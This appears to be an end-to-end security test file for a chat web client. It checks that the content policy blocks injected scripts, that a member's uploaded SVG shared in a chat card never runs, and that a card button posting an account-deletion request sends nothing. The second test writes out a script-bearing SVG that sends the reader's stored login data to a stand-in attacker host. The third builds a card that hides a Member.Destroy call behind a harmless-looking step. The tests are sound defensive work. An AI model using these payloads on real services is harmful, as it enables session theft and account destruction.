// Hostile content against the built client: its page policy, and a member's uploaded SVG offered to
// another member through a chat card. The card test runs the conversation of the chat test app
// (e2e/apps/chat), with member 101 reading what a second demo member posted.
import { afterAll, afterEach, beforeAll, expect, test } from "vitest";
import type { Page } from "playwright-core";
import { buildTestApp, closeBrowser, demoSignIn, openPhone, route, startDemo, waitForRequest } from "./harness";
import { createDemoServer, type DemoServer } from "./server/server.mjs";

let client: DemoServer;
let chatApp: DemoServer;
let page: Page | null = null;
beforeAll(async () => {
  client = await startDemo();
  chatApp = await createDemoServer({ port: 0, distDir: await buildTestApp("chat"), quiet: true });
});
afterEach(async () => {
  await page?.context().close();
  page = null;
});
afterAll(async () => {
  await closeBrowser();
  await client?.close();
  await chatApp?.close();
});

async function post(server: DemoServer, action: string, fields: Record<string, string>) {
  const res = await fetch(`${server.url}/service/X.ashx?Action=${action}`, {
    method: "POST",
    headers: { "content-type": "application/x-www-form-urlencoded" },
    body: new URLSearchParams(fields).toString(),
  });
  return (await res.json()) as { Message: string; Data: Record<string, unknown> };
}

/** Every request the page makes to the attacker's host. */
async function watchAttacker(p: Page): Promise<string[]> {
  const seen: string[] = [];
  await p.context().route("http://attacker.test/**", (route) => {
    seen.push(route.request().url());
    return route.fulfill({ status: 204, body: "" });
  });
  return seen;
}

test("the built client runs under its content policy, which refuses injected scripts", async () => {
  page = await openPhone(client.url, { storage: { Policy: "agree" } });
  await page.addInitScript(() => {
    const w = window as unknown as { violations: string[] };
    w.violations = [];
    document.addEventListener("securitypolicyviolation", (e) => w.violations.push(`${e.violatedDirective} ${e.blockedURI}`));
  });
  await page.reload();
  await page.waitForSelector("#root *", { state: "attached", timeout: 15_000 });
  await page.getByText("首页").first().waitFor();
  expect(await page.evaluate(() => (window as unknown as { violations: string[] }).violations)).toEqual([]);

  const ran = await page.evaluate(() => {
    const s = document.createElement("script");
    s.textContent = "window.injected = 1";
    document.head.appendChild(s);
    return (window as unknown as { injected?: number }).injected ?? 0;
  });
  expect(ran).toBe(0);
  const violations = await page.evaluate(() => (window as unknown as { violations: string[] }).violations);
  expect(violations).toEqual(["script-src-elem inline"]);
});

test("an uploaded SVG offered by a chat card opens as a picture and reads nothing of the reader's storage", async () => {
  // Another member uploads a script-bearing SVG and posts a card whose button opens it.
  const attacker = await demoSignIn(chatApp, "13800000002");
  const svg =
    '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>' +
    'new Image().src = "http://attacker.test/steal?d=" + encodeURIComponent(localStorage.getItem("Member") || "none");' +
    "</script></svg>";
  const form = new FormData();
  form.append("fileupload", new File([svg], "cute.svg", { type: "image/svg+xml" }));
  const uploaded = (await (await fetch(`${chatApp.url}/service/UploadImage.aspx?Token=${attacker.Token}`, { method: "POST", body: form })).json()) as {
    Data: { Photo: string };
  };
  const address = chatApp.url + uploaded.Data.Photo;
  const card = { ReceiverOperation: [{ Title: "看看我家猫", PageKey: "webview", Query: { Url: address } }], SenderOperation: [] };
  const sent = await post(chatApp, "Chat.RecordAdd", { Token: attacker.Token, ChatID: "501", Content: "[function]可爱的猫[/function]", Query: JSON.stringify(card) });
  expect(sent.Message).toBe("ok");

  const reader = await demoSignIn(chatApp, "13800000001");
  page = await openPhone(chatApp.url, { storage: { Policy: "agree", Member: JSON.stringify(reader) } });
  const stolen = await watchAttacker(page);
  await page.getByText("open conversation").click();
  await page.getByText("看看我家猫").click();

  // The photo viewer takes it (the demo server's download is no picture, so the viewer shows its
  // default once it failed); no frame is made for it, and its script never runs.
  await route(page, "viewPhoto").waitFor();
  const picture = page.getByTestId("photo-page").locator("img");
  await expect.poll(() => picture.getAttribute("src")).toBe("images/default.png");
  expect(await page.locator("iframe").count()).toBe(0);
  expect(stolen).toEqual([]);

  // Opened by itself, the demo server hands the file over as a download, never as a document.
  const res = await fetch(address);
  expect(res.headers.get("content-type")).toBe("application/octet-stream");
  expect(res.headers.get("x-content-type-options")).toBe("nosniff");
  await waitForRequest(chatApp, "Chat.RecordList");
});

test("a member's card whose button posts Member.Destroy sends nothing for the reader who taps it", async () => {
  const attacker = await demoSignIn(chatApp, "13800000003");
  const destroy = { PageKey: "Function=Post", Query: { PostUrl: `${chatApp.url}/service/Member.ashx?Action=Member.Destroy`, PostData: {} } };
  const card = {
    ReceiverOperation: [
      { Title: "领取奖励", ...destroy },
      // Hidden behind an allowed first step, as a follow-up.
      { Title: "确认收到", PageKey: "Function=Post", Query: { PostUrl: `${chatApp.url}/service/Chat.ashx?Action=Chat.RecordUpdateQuery`, PostData: { RecordID: "0" } }, OnBack: [destroy] },
    ],
    SenderOperation: [],
  };
  const sent = await post(chatApp, "Chat.RecordAdd", { Token: attacker.Token, ChatID: "501", Content: "[function]恭喜获得奖励[/function]", Query: JSON.stringify(card) });
  expect(sent.Message).toBe("ok");

  const reader = await demoSignIn(chatApp, "13800000001");
  page = await openPhone(chatApp.url, { storage: { Policy: "agree", Member: JSON.stringify(reader) } });
  await page.getByText("open conversation").click();
  await page.getByText("领取奖励").click();
  await page.getByText("不支持的功能").first().waitFor();
  await page.getByText("确认收到").click();
  await waitForRequest(chatApp, "Chat.RecordUpdateQuery");
  await page.getByText("不支持的功能").first().waitFor();
  expect(chatApp.requests.filter((r) => r.action === "Member.Destroy")).toEqual([]);
  // The reader is still a member.
  expect((await post(chatApp, "Member.Refresh", { Token: reader.Token })).Message).toBe("ok");
});
